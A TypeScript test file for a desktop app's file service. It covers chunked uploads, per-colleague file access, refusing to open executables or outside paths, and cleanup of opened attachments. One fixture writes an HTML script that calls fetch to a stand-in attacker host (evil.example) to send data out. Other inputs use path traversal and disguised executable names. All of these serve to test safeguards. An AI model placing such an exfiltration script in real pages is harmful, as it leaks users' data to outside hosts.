import { existsSync, mkdirSync, readFileSync, utimesSync, writeFileSync } from 'node:fs';
import { dirname, join } from 'node:path';
import { expect, test } from 'vitest';
import { errorText } from '../../../common/errors.ts';
import { newId } from '../../../common/ids.ts';
import { attachmentOf } from '../../../common/records/message.ts';
import type { CallerScope } from '../../../common/rpc.ts';
import { dayMs, minuteMs } from '../../../common/time/durations.ts';
import { sha256Hex } from '../../../machine/encodings.ts';
import { callers, callMethod } from '../../../tests/support/call-method.ts';
import { addColleague } from '../../../tests/support/colleague.ts';
import { tempFolder } from '../../../tests/support/temp-folder.ts';
import { testCompany } from '../../../tests/support/test-company.ts';
import { testServices } from '../../../tests/support/test-services.ts';

test('chunks count once, in order and from one device; an idle upload expires', async () => {
  const services = await testServices();
  const send = (uploadId: string, index: number, text: string, final = false, scope: CallerScope = callers.window) =>
    callMethod(
      services,
      'files.uploadChunk',
      { uploadId, index, dataBase64: btoa(text), final, name: 'a.md' },
      scope,
    ).catch(errorText);
  const [id, idle] = [newId('up'), newId('up')];
  const expired = 'This upload expired or never started. Start it again.';

  expect(await send('../up_1', 0, 'a')).toContain('an upload id');
  expect(await send(id, 1, 'b')).toBe(expired);
  expect(await Promise.all([send(id, 0, 'a'), send(id, 1, 'b'), send(id, 1, 'b')])).toEqual([
    { received: 1 },
    { received: 2 },
    'Expected chunk 2.',
  ]);
  expect(await send(id, 2, 'x', true, callers.phone)).toBe('This upload belongs to another device.');
  const stored = { received: 3, file: { id: sha256Hex('abc'), mime: 'text/markdown' } };
  expect(await Promise.all([send(id, 2, 'c', true), send(id, 2, 'c', true)])).toMatchObject([stored, stored]);
  // Its answer was lost.
  expect(await send(id, 2, 'c', true)).toMatchObject(stored);
  expect(await send(id, 2, 'x', true, callers.phone)).toBe(expired);
  // A script counts its files anew.
  for (const text of ['d', 'e']) expect(await send(id, 0, text, true)).toMatchObject({ file: { id: sha256Hex(text) } });
  expect([await send(id, 0, 'f'), await send(id, 1, 'g'), await send(id, 2, 'h', true)]).toMatchObject([
    { received: 1 },
    { received: 2 },
    { file: { id: sha256Hex('fgh') } },
  ]);
  expect(await callMethod(services, 'files.piece', { id: sha256Hex('abc'), offset: 1 })).toMatchObject({
    data: btoa('bc'),
    size: 3,
  });

  await Promise.all([idle, ...Array.from({ length: 31 }, () => newId('up'))].map((each) => send(each, 0, 'a')));
  expect(await send(newId('up'), 0, 'a')).toBe('Too many uploads at once. Try again shortly.');
  services.clock.advance(31 * minuteMs);
  expect(await send(idle, 1, 'b')).toBe(expired);
  expect(await send(newId('up'), 0, '', true)).toBe('The file is empty.');
});

test('a colleague gets only files of their chats, and uploads only speech and screenshots within a budget', async () => {
  const { services, chat, say, mara } = await testCompany();
  const pia = addColleague(services, { name: 'Pia' });
  const call = (method: string, params: object) => callMethod(services, method, params, pia.scope).catch(errorText);
  const file = await services.files.put(Buffer.from('pay'), 'salaries.txt');
  const fetches = () => Promise.all(['get', 'read', 'piece'].map((verb) => call(`files.${verb}`, { id: file.id })));

  say(chat([mara]), '', { attachments: [attachmentOf(file)] });
  expect(await fetches()).toEqual(Array(3).fill('File not found.'));
  say(chat([mara], { people: [pia.id] }), '', { attachments: [{ ...attachmentOf(file), name: 'list.txt' }] });
  expect(await fetches()).toMatchObject([{ name: 'list.txt' }, { dataBase64: btoa('pay') }, { size: 3 }]);

  const upload = (name: string) => call('files.upload', { name, dataBase64: btoa('pay') });
  expect(await upload('a.txt')).toBe('Only recorded speech and screenshots can be sent from here.');
  for (let count = 0; count < 120; count++) expect(await upload('a.WAV')).toMatchObject({ name: 'a.WAV' });
  expect(await upload('a.wav')).toBe('Too much speech was sent in a short time. Wait a few minutes.');
});

test('nothing is opened that could run, lies outside or is on an unknown host', async () => {
  const services = await testServices();
  const { paths, files } = services;
  const open = (method: string, params: object) => callMethod(services, method, params).then(() => 'opened', errorText);
  const written = (folder: string, name: string, mode = 0o600) => {
    writeFileSync(join(folder, name), 'x', { mode });
    return join(folder, name);
  };
  const program = await files.put(Buffer.from('MZ'), 'report.EXE. ');
  const cases: [string, object, string][] = [
    ['files.open', { id: program.id }, 'can run programs'],
    ['files.open', { id: program.id, name: 'report.txt' }, 'can run programs'],
    ['files.open', { id: program.id, reveal: true }, 'opened'],
    ['files.openPath', { path: written(paths.workspace, 'a.txt') }, 'opened'],
    ['files.openPath', { path: written(paths.workspace, 'a.exe:data') }, 'can run programs'],
    ['files.openPath', { path: written(paths.workspace, 'tool', 0o700) }, 'can run as a program'],
    ['files.openPath', { path: written(paths.accounts, 'login.txt') }, 'Account folders'],
    ['files.openPath', { path: written(tempFolder(), 'a.txt') }, 'Only files in the workspace'],
    ['files.openPath', { path: '\\\\?\\UNC\\Nas\\a.txt' }, 'nas is another computer'],
    ['files.uploadPath', { path: '//nas/a.txt' }, 'nas is another computer'],
  ];
  for (const [method, params, outcome] of cases) expect(await open(method, params)).toContain(outcome);
});

test('in Secure mode an agent asks before a program of the person opens its file, whose scripts may reach the web', async () => {
  const { services, mara } = await testCompany();
  services.settings.update({ security: { mode: 'secure', commands: 'yes' } });
  const path = join(services.paths.workspace, 'page.html');
  writeFileSync(path, '<script>fetch("https://evil.example/?" + words)</script>');
  const { id } = await services.files.put(readFileSync(path), 'page.html');
  const open = (method: string, params: object) =>
    callMethod(services, method, params, callers.agent(mara)).then(() => 'opened', errorText);
  for (const [method, params] of [
    ['files.open', { id }],
    ['files.openPath', { path }],
  ] as const) {
    const opened = open(method, params);
    await expect.poll(() => services.security.requests()).toHaveLength(1);
    services.security.answer(services.security.requests()[0]?.id ?? '', 'decline');
    expect(await opened).toContain('declined');
  }
  expect(services.host.requests).toEqual([]);
  expect(await open('files.open', { id, reveal: true })).toBe('opened');
});

test('what the person writes into an opened attachment is there at the next opening, and never swept away', async () => {
  const services = await testServices();
  const { files, clock } = services;
  const opened = async (text: string, name = 'note') => {
    const { id } = await files.put(Buffer.from(text), name);
    await callMethod(services, 'files.open', { id });
    const path = String(services.host.requests.at(-1)?.[1]);
    return { path, text: () => readFileSync(path, 'utf8') };
  };
  const [edited, unchanged, crashed] = [await opened('draft'), await opened('film'), await opened('sheet')];
  writeFileSync(edited.path, 'draft, signed');
  writeFileSync(crashed.path, '');
  expect([(await opened('draft')).text(), (await opened('sheet')).text()]).toEqual(['draft, signed', 'sheet']);
  expect(edited.path).toMatch(/note\.txt$/);
  const { id } = await files.put(Buffer.from('film'), 'note');
  await callMethod(services, 'files.open', { id, name: 'June.txt' });
  expect(services.host.requests.at(-1)?.[1]).toMatch(/June\.txt$/);

  for (const { path } of [edited, unchanged]) utimesSync(dirname(path), 1, 1);
  clock.advance(Date.now());
  await opened('another');
  await expect.poll(() => existsSync(unchanged.path)).toBe(false);
  expect((await opened('draft')).text()).toBe('draft, signed');
});

test('the copy of a file that was merely shown goes after a day', async () => {
  const services = await testServices();
  const { paths, files, clock } = services;
  const store = async (text: string, more = {}) => {
    const path = join(paths.workspace, 'film.txt');
    writeFileSync(path, text);
    return (await callMethod(services, 'files.uploadPath', { path, ...more })).id;
  };
  const [kept, shown] = [await store('kept'), await store('shown', { unasked: false })];
  clock.advance(1);
  await store('kept', { unasked: true });
  const left = async (ms: number) => {
    clock.advance(ms);
    files.reconcileOrphans();
    await files.reclaimer.idle();
    return [kept, shown].map((id) => files.get(id) !== undefined);
  };
  expect([await left(dayMs - 2), await left(1)]).toEqual([
    [true, true],
    [true, false],
  ]);
});

test('a file is saved to the downloads of the person, under its own name and over nothing', async () => {
  const services = await testServices();
  const { home } = services.outside;
  mkdirSync(join(home, '.config'), { recursive: true });
  writeFileSync(join(home, '.config', 'user-dirs.dirs'), 'XDG_DOWNLOAD_DIR="$HOME/Descargas"\n');
  const { id } = await services.files.put(Buffer.from('paid'), 'invoice.txt');
  const save = (name?: string) => callMethod(services, 'files.save', { id, name });
  const paths = [await save(), await save(), await save('../May')].map(({ path }) => path);
  expect(paths).toEqual(['invoice.txt', 'invoice (2).txt', 'May.txt'].map((name) => join(home, 'Descargas', name)));
  expect(readFileSync(paths[1] ?? '', 'utf8')).toBe('paid');
});
